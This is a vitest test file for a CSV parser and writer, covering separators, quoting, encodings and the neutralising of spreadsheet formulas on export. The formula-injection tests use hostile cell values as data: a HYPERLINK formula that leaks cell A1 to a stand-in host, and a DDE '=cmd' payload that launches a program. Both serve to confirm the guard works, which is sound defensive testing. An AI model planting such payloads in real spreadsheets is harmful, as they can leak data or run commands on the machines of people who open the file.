import { describe, expect, it } from "vitest";
import fc from "fast-check";
import { csvCell, decodeSpreadsheet, inertCsv, parseCsv, writeCsv } from "./csv.ts";

describe("parseCsv", () => {
  it.each([
    [
      "semicolons with CRLF",
      "nome;email;instrumento\r\nAna;a@x.com;bateria\r\n",
      [
        ["nome", "email", "instrumento"],
        ["Ana", "a@x.com", "bateria"],
      ],
    ],
    [
      "a comma header",
      "nome,email\nAna,a@x.com",
      [
        ["nome", "email"],
        ["Ana", "a@x.com"],
      ],
    ],
    [
      "a tie between separators",
      "a;b,c\nd;e,f",
      [
        ["a;b", "c"],
        ["d;e", "f"],
      ],
    ],
    [
      "quoted separator, line break and quote",
      'a,"b,c","d\r\ne","say ""hi"""\n',
      [["a", "b,c", "d\r\ne", 'say "hi"']],
    ],
    ["a quote in mid-cell", 'ab"c,d"e,f', [["abc,de", "f"]]],
    [
      "a lone CR line end",
      "a,b\rc,d",
      [
        ["a", "b"],
        ["c", "d"],
      ],
    ],
    [
      "a byte-order mark",
      "\uFEFFnome;email\nx;y",
      [
        ["nome", "email"],
        ["x", "y"],
      ],
    ],
    [
      "blank rows",
      "a,b\n\n , \n\r\nc,d\n",
      [
        ["a", "b"],
        ["c", "d"],
      ],
    ],
    ["ragged rows, cells untrimmed", "a, b\nc\n", [["a", " b"], ["c"]]],
    ["an empty quoted cell", '"",x', [["", "x"]]],
    ["an unclosed quote", 'a,"b\nc', [["a", "b\nc"]]],
    ["nothing", "", []],
  ])("%s", (_name, text, rows) => {
    expect(parseCsv(text)).toEqual(rows);
  });

  it("never throws and never returns a blank row", () => {
    const csvish = fc.string({
      unit: fc.constantFrom("a", " ", ",", ";", '"', "\r", "\n", "\uFEFF", "é"),
    });
    fc.assert(
      fc.property(fc.oneof(fc.string(), csvish), (text) => {
        for (const row of parseCsv(text)) expect(row.some((c) => c.trim() !== "")).toBe(true);
      }),
    );
  });

  it("reads back any table it wrote, whatever the separator, quoting and line end", () => {
    const cell = fc.string({
      unit: fc.constantFrom("a", "Z", " ", ",", ";", '"', "\r", "\n", "ã", "1"),
    });
    // One non-blank cell per row so no row is dropped as blank.
    const row = fc.tuple(fc.stringMatching(/^[a-z]{1,4}$/), fc.array(cell, { maxLength: 5 }));
    fc.assert(
      fc.property(
        fc.array(row, { minLength: 1, maxLength: 6 }),
        fc.constantFrom(",", ";"),
        fc.constantFrom("\n", "\r\n", "\r"),
        fc.boolean(),
        fc.boolean(),
        fc.boolean(),
        (rawRows, sep, eol, quoteAll, bom, finalEol) => {
          const rows = rawRows.map(([first, rest]) => [first, ...rest]);
          // The first row decides the separator: give it a clear majority of the chosen one.
          const header = Array.from({ length: 8 }, (_, i) => `h${i}`);
          const table = [header, ...rows];
          const write = (c: string) =>
            quoteAll || /[",;\r\n]/.test(c) ? `"${c.replaceAll('"', '""')}"` : c;
          const text =
            (bom ? "\uFEFF" : "") +
            table.map((r) => r.map(write).join(sep)).join(eol) +
            (finalEol ? eol : "");
          expect(parseCsv(text)).toEqual(table);
        },
      ),
    );
  });
});

describe("decodeSpreadsheet", () => {
  const utf8 = (t: string) => new TextEncoder().encode(t);
  it.each([
    ["UTF-8", utf8("José Conceição;j@x.com"), "José Conceição;j@x.com"],
    ["UTF-8 with its BOM", utf8("\uFEFFJosé"), "\uFEFFJosé"],
    // "José Conceição – R$ 5" as a spreadsheet program's default CSV writes it
    [
      "Windows-1252",
      new Uint8Array([
        0x4a, 0x6f, 0x73, 0xe9, 0x20, 0x43, 0x6f, 0x6e, 0x63, 0x65, 0x69, 0xe7, 0xe3, 0x6f, 0x20,
        0x96, 0x20, 0x52, 0x24, 0x20, 0x35,
      ]),
      "José Conceição – R$ 5",
    ],
  ])("reads %s", (_, bytes, text) => {
    expect(decodeSpreadsheet(bytes)).toBe(text);
    expect(parseCsv(decodeSpreadsheet(bytes))[0]?.[0]).not.toMatch(/\uFFFD|^\uFEFF/);
  });
});

describe("inert CSV cells", () => {
  it.each([
    ['=HYPERLINK("https://x.test/?"&A1,"x")', '"\'=HYPERLINK(""https://x.test/?""&A1,""x"")"'],
    ["+5511999", "'+5511999"],
    ["-2+3", "'-2+3"],
    ["@SUM(A1)", "'@SUM(A1)"],
    ["\t=1", "'\t=1"],
    ["\r=1", '"\'\r=1"'],
    ["Ana = Bia", "Ana = Bia"],
    ["'=já texto", "'=já texto"],
    ["a,b", '"a,b"'],
    ["", ""],
  ])("%j is written as %j", (value, cell) => {
    expect(csvCell(value)).toBe(cell);
  });

  it("a formula start reads back as text, with only the leading quote added", () => {
    const rows = [
      ["nome", "email"],
      ["=cmd|' /C calc'!A0", "-x@y.com"],
    ];
    expect(parseCsv(writeCsv(rows))).toEqual([
      ["nome", "email"],
      ["'=cmd|' /C calc'!A0", "'-x@y.com"],
    ]);
  });

  it("CSV from elsewhere keeps its separator and mark, and guarding twice changes nothing", () => {
    const text = '\uFEFFnome;email;obs\r\n=1+1;a@x.com;"x;y"\r\n@me;b@x.com;ok\r\n';
    const once = inertCsv(text);
    expect(once).toBe("\uFEFFnome;email;obs\r\n'=1+1;a@x.com;\"x;y\"\r\n'@me;b@x.com;ok\r\n");
    expect(inertCsv(once)).toBe(once);
    expect(inertCsv("")).toBe("");
  });
});
